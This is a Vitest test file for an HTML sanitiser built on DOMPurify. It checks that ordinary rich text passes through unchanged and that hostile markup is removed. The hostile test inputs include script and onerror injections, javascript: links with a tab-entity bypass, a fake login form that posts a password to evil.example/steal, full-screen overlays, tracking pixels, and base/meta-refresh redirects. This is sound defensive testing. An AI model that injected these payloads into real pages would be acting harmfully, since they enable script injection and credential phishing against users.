// @vitest-environment jsdom
// jsdom parses HTML as a browser does; happy-dom keeps what the sanitiser removes (scripts among it).
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize.ts'

// Each input is expected back character for character, so it has to be written the way the DOM
// serialises it: double-quoted attributes, `<br>` without a slash, an explicit `<tbody>`. A table
// written without `<tbody>` would come back with one and fail, although nothing had been removed.
describe('rich text keeps what it shows', () => {
  // The in-app links cover different branches of the address pattern: "/static/a.pdf" is a single
  // slash, "#part" and "?x=1" begin with neither a letter nor a slash, and "page.html" is a name
  // that ends before any colon. The `data:` picture matches none of them; it stays because
  // DOMPurify itself admits `data:` in the `src` of an `img`.
  it.each([
    { case: 'paragraphs and emphasis', html: '<p><strong>Velmora</strong> 专注<b>身体</b>护理，<em>科学</em>方法</p><p>第二段<br>换行</p>' },
    { case: 'lists', html: '<ul><li>一</li><li>二</li></ul><ol><li>三</li></ol>' },
    { case: 'headings and a quote', html: '<h2>标题</h2><blockquote>引文</blockquote>' },
    { case: 'a table', html: '<table><tbody><tr><th>项目</th><td colspan="2">价格</td></tr></tbody></table>' },
    { case: 'a link to https', html: '<a href="https://velmora.example/a?b=1#c" title="官网">官网</a>' },
    { case: 'links within the app', html: '<a href="/static/a.pdf">a</a><a href="#part">b</a><a href="page.html">c</a><a href="?x=1">d</a>' },
    { case: 'pictures from here, https and data', html: '<img src="/static/logo.png" alt="Velmora"><img src="https://cdn.example/a.jpg"><img src="data:image/png;base64,iVBORw0KGgo=">' },
  ])('$case draw as they came', ({ html }) => {
    expect(sanitizeHtml(html)).toBe(html)
  })
})

// Two kinds of removal show in the expected texts. A form, button, select or textarea loses its
// tags but its text stays, hence "ab" from the two controls, while script, style, iframe and svg
// go together with their content.
describe('rich text can draw no form, style, overlay or outside address', () => {
  // The entity in "jav&#x09;ascript:" becomes a tab when parsed, and DOMPurify drops such
  // whitespace before it tests the address, so "javascript" is seen followed by a colon and
  // refused. In the backslash cases the source escapes halve: the tested addresses begin with two
  // backslashes, and with a slash and one backslash.
  it.each([
    { case: 'a script', html: '<p>a</p><script>alert(1)</script>', shown: '<p>a</p>' },
    { case: 'a handler', html: '<img src="/a.png" onerror="alert(1)">', shown: '<img src="/a.png">' },
    { case: 'a script address', html: '<a href="javascript:alert(1)">x</a><a href=" jav&#x09;ascript:alert(1)">y</a>', shown: '<a>x</a><a>y</a>' },
    { case: 'a form asking for a password', html: '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input type="password" name="pwd"><button type="submit">登录</button></form>', shown: '<p>请重新登录</p>登录' },
    { case: 'other controls', html: '<select><option>a</option></select><textarea>b</textarea>', shown: 'ab' },
    { case: 'a style element', html: '<style>body { display: none }</style><p>a</p>', shown: '<p>a</p>' },
    { case: 'a style attribute drawing an overlay', html: '<div style="position:fixed;inset:0;z-index:9999;background:white">已中奖</div>', shown: '<div>已中奖</div>' },
    { case: "the app's own overlay class", html: '<div class="van-overlay" id="app">x</div>', shown: '<div>x</div>' },
    { case: 'a plain http link', html: '<a href="http://evil.example/">x</a>', shown: '<a>x</a>' },
    { case: 'a link to another host by the page\'s own scheme', html: '<a href="//evil.example/">x</a><a href="\\\\evil.example/">y</a><a href="/\\evil.example/">z</a>', shown: '<a>x</a><a>y</a><a>z</a>' },
    { case: 'other schemes', html: '<a href="tel:110">x</a><a href="data:text/html,hi">y</a>', shown: '<a>x</a><a>y</a>' },
    { case: 'a tracking picture over plain http, sized to nothing', html: '<img src="http://track.example/p.gif" width="1" height="1">', shown: '<img>' },
    { case: 'a picture sized by the editor', html: '<img src="/a.png" width="640" height="480" srcset="/b.png 2x">', shown: '<img src="/a.png">' },
    { case: 'frames and embeds', html: '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">', shown: '' },
    { case: 'a base, meta or link element', html: '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/a.css"><p>a</p>', shown: '<p>a</p>' },
    { case: 'svg carrying a script', html: '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', shown: '' },
    { case: 'a link that pings', html: '<a href="https://a.example/" ping="https://track.example/" target="_top">x</a>', shown: '<a href="https://a.example/">x</a>' },
  ])('$case is removed', ({ html, shown }) => {
    // A refused address costs the element only that attribute, so `<a>x</a>` is expected and the
    // link's text stays readable.
    expect(sanitizeHtml(html)).toBe(shown)
  })
})
